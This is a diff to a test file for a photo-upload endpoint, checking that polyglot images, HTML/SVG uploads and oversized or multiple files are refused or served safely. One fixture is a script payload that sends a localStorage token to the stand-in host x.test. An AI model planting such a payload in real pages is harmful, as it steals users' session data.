@@ -5,11 +5,16 @@ import type { FastifyInstance } from 'fastify'
 import { afterAll, beforeAll, describe, expect, it } from 'vitest'
 import { buildApp } from '../app'
 import { API_ROOT } from '../registry'
-import { safeName } from './photos'
+import { EP } from '../../../src/shell/endpoints'
+import { MAX_UPLOAD_BYTES, safeName } from './photos'
 
 let app: FastifyInstance
 let dist: string
 const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 1, 2, 3, 4, 0xff, 0xd9])
+const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13])
+const GIF = Buffer.from('GIF89a\x01\x00\x01\x00', 'latin1')
+const SCRIPT = Buffer.from('<html><script>fetch("//x.test/?" + localStorage.getItem("180629wmt"))</script></html>')
+const TOKEN = { name: 'Token', value: 'demo-token' }
 
 beforeAll(async () => {
   dist = mkdtempSync(join(tmpdir(), 'demo-dist-'))
@@ -37,10 +42,10 @@ function upload(parts: Parameters<typeof multipart>[0], token: string | null = '
   const { payload, type } = multipart(parts)
   const headers: Record<string, string> = { 'content-type': type, app: 'demo' }
   if (token !== null) headers.authorization = token
-  return app.inject({ method: 'POST', url: API_ROOT + 'dyh/wechat/upload', headers, payload })
+  return app.inject({ method: 'POST', url: API_ROOT + EP.upload, headers, payload })
 }
 
-describe('dyh/wechat/upload', () => {
+describe(EP.upload, () => {
   it('stores the picture and answers an address that serves it back', async () => {
     const res = await upload([
       { name: 'myfile', value: JPEG, filename: 'IMG.jpg' },
@@ -74,6 +79,45 @@ describe('dyh/wechat/upload', () => {
   ])('refuses %s with the reason in Response', async (_l, fileParts, text) => {
     const body = (await upload([...fileParts, { name: 'Token', value: 'demo-token' }])).json()
     expect(body).toMatchObject({ Code: 1, Response: text })
+  })
+
+  it.each([
+    ['a JPEG', 'report.html', JPEG, /_report\.jpg$/, 'image/jpeg'],
+    ['a PNG', 'x.svg', PNG, /_x\.png$/, 'image/png'],
+    ['a GIF', 'page.htm.gif.html', GIF, /_page\.gif$/, 'image/gif'],
+    ['a JPEG', 'noextension', JPEG, /_noextension\.jpg$/, 'image/jpeg'],
+  ])('keeps %s followed by a script, sent as %s, as the picture it is', async (_l, name, head, stored, type) => {
+    const bytes = Buffer.concat([head, SCRIPT])
+    const { Code, Response } = (await upload([{ name: 'myfile', value: bytes, filename: name }, TOKEN])).json()
+    expect(Code).toBe(0)
+    expect(Response.url).toMatch(stored)
+    const back = await app.inject({ method: 'GET', url: Response.url })
+    expect(back.headers['content-type']).toBe(type)
+    expect(back.headers['x-content-type-options']).toBe('nosniff')
+    expect(back.rawPayload.equals(bytes)).toBe(true)
+  })
+
+  it('serves nothing but pictures from the uploads folder', async () => {
+    for (const name of ['page.html', 'x.svg', 'a.js', 'noext']) writeFileSync(join(app.uploadsDir, name), SCRIPT)
+    for (const name of ['page.html', 'x.svg', 'a.js', 'noext']) expect((await app.inject(`/uploads/${name}`)).statusCode).toBe(404)
+    writeFileSync(join(app.uploadsDir, 'old.GIF'), GIF)
+    const gif = await app.inject('/uploads/old.GIF')
+    expect([gif.statusCode, gif.headers['content-type'], gif.headers['x-content-type-options']]).toEqual([200, 'image/gif', 'nosniff'])
+  })
+
+  it.each([
+    ['a file over 10 MB', [{ name: 'myfile', value: Buffer.concat([JPEG, Buffer.alloc(MAX_UPLOAD_BYTES + 1 - JPEG.length)]), filename: 'big.jpg' }], '文件过大'],
+    ['two files', [{ name: 'myfile', value: JPEG, filename: 'a.jpg' }, { name: 'myfile', value: JPEG, filename: 'b.jpg' }], '一次只能上传一张照片'],
+    ['a second file under another name', [{ name: 'myfile', value: JPEG, filename: 'a.jpg' }, { name: 'other', value: SCRIPT, filename: 'b.html' }], '一次只能上传一张照片'],
+  ])('refuses %s and stores nothing', async (_l, files, text) => {
+    const before = readdirSync(app.uploadsDir, { recursive: true }).length
+    expect((await upload([...files, TOKEN])).json()).toMatchObject({ Code: 1, Response: text })
+    expect(readdirSync(app.uploadsDir, { recursive: true }).length).toBe(before)
+  })
+
+  it('keeps a picture of exactly 10 MB', async () => {
+    const bytes = Buffer.concat([JPEG, Buffer.alloc(MAX_UPLOAD_BYTES - JPEG.length)])
+    expect((await upload([{ name: 'myfile', value: bytes, filename: 'big.jpg' }, TOKEN])).json().Code).toBe(0)
   })
 
   it.each([
